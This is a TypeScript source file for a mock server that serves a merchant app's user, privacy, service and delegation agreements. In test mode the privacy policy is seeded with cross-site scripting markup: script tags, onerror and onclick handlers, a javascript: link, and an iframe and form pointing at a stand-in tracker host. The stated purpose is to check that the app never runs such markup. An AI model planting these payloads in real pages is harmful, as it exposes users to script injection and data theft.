import type { Ctx } from '../app'
import { fail, ok } from '../http'

interface Agreement {
  id: number
  title: string
  content: string
}

// The privacy policy of the tests carries hostile markup that the app must show as text and never
// run; outside test mode it is an ordinary document, so a newcomer sees no broken picture or
// stray form.
const HOSTILE_PRIVACY =
  '<h3>Tarvix 隐私政策</h3><p>我们重视你的个人信息保护。本政策说明我们收集哪些信息以及如何使用。</p>' +
  '<script>window.__agreementScriptRan = true; alert("script")</script>' +
  '<p>我们收集的信息包括：手机号、设备标识、店铺经营数据。<img src="x-missing.png" onerror="alert(\'onerror\')"></p>' +
  '<p>如有疑问，请<a href="javascript:alert(\'link\')">联系我们</a>。</p>' +
  '<iframe src="https://tracker.invalid/frame"></iframe>' +
  '<form action="https://tracker.invalid/collect"><input name="phone" value="" /><button>提交</button></form>' +
  '<p style="position:fixed;top:0" onclick="alert(\'click\')">本政策自发布之日起生效。</p>'

const PLAIN_PRIVACY =
  '<h3>Tarvix 隐私政策</h3><p>我们重视你的个人信息保护。本政策说明我们收集哪些信息以及如何使用。</p>' +
  '<p>我们收集的信息包括：手机号、设备标识、店铺经营数据。</p>' +
  '<p>如有疑问，请通过应用内的在线客服联系我们。</p>' +
  '<p>本政策自发布之日起生效。</p>'

function seed(testMode: boolean): Agreement[] {
  return [
    {
      id: 0,
      title: '用户协议',
      content:
        '<h3>Tarvix 用户协议</h3><p>欢迎使用 Tarvix 商家经营助手。注册并使用本应用即表示你同意本协议的全部条款。</p>' +
        '<p><strong>一、账号</strong>：你应妥善保管账号与密码，因保管不善造成的损失由你自行承担。</p>' +
        '<p><strong>二、店铺授权</strong>：你绑定的外卖平台店铺数据仅用于为你提供经营分析与自动化服务。</p>',
    },
    {
      id: 1,
      title: '隐私政策',
      content: testMode ? HOSTILE_PRIVACY : PLAIN_PRIVACY,
    },
    {
      id: 2,
      title: '服务协议',
      content:
        '<h3>Tarvix 服务协议</h3><p>本协议约定 Tarvix 向商家提供的经营数据、推广数据、智能出价及工具箱服务的范围与责任。</p>' +
        '<ul><li>服务内容以应用内实际提供为准；</li><li>我们会不断改进服务。</li></ul>',
    },
    {
      id: 3,
      title: '委托协议',
      content:
        '<h3>Tarvix 委托协议</h3><p>你委托 Tarvix 在你授权的范围内，代为执行出餐上报、骑手呼叫、自动回复等操作。</p>' +
        '<p>你可以随时在应用内关闭相应功能以撤回委托。</p>',
    },
  ]
}

function escapeHtml(s: string): string {
  return s.replace(/[&<>"']/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c]!)
}

// Nothing in a document may run when it is opened as a web page either.
const HTML_CSP =
  "default-src 'none'; style-src 'unsafe-inline'; img-src 'self' data:; base-uri 'none'; form-action 'none'; frame-ancestors 'none'"

export default function agreements(ctx: Ctx): void {
  const table = () => (ctx.db.ext.agreements ??= seed(ctx.settings.testMode)) as Agreement[]
  ctx.onReset((db) => {
    db.ext.agreements = seed(ctx.settings.testMode)
  })
  const find = (raw: string | undefined) => {
    if (!raw || !/^\d+$/.test(raw)) return undefined
    return table().find((a) => a.id === Number(raw))
  }

  // Read from the sign-in forms before there is a session, so a token is optional.
  ctx.op(
    'GET',
    '/mobile/wmUserAgreement/info/:id',
    (req) => {
      const a = find(req.params.id)
      return a ? ok({ id: a.id, title: a.title, content: a.content }) : fail('协议不存在')
    },
    { tokenFree: true },
  )

  // The consent dialog links the documents as plain web pages.
  ctx.app.get('/prod-api/mobile/wmUserAgreement/info/html/:id', async (req, reply) => {
    const a = find((req.params as { id?: string }).id)
    reply
      .header('Content-Security-Policy', HTML_CSP)
      .header('X-Content-Type-Options', 'nosniff')
      .type('text/html; charset=utf-8')
    if (!a)
      return reply
        .code(404)
        .send(
          '<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>未找到</title></head><body><p>协议不存在</p></body></html>',
        )
    return reply.send(
      '<!doctype html><html lang="zh-CN"><head><meta charset="utf-8">' +
        '<meta name="viewport" content="width=device-width, initial-scale=1">' +
        `<title>${escapeHtml(a.title)}</title>` +
        '<style>body{font:15px/1.6 -apple-system,"PingFang SC","Noto Sans CJK SC",sans-serif;color:#333;margin:0;padding:16px}</style>' +
        `</head><body>${a.content}</body></html>`,
    )
  })
}
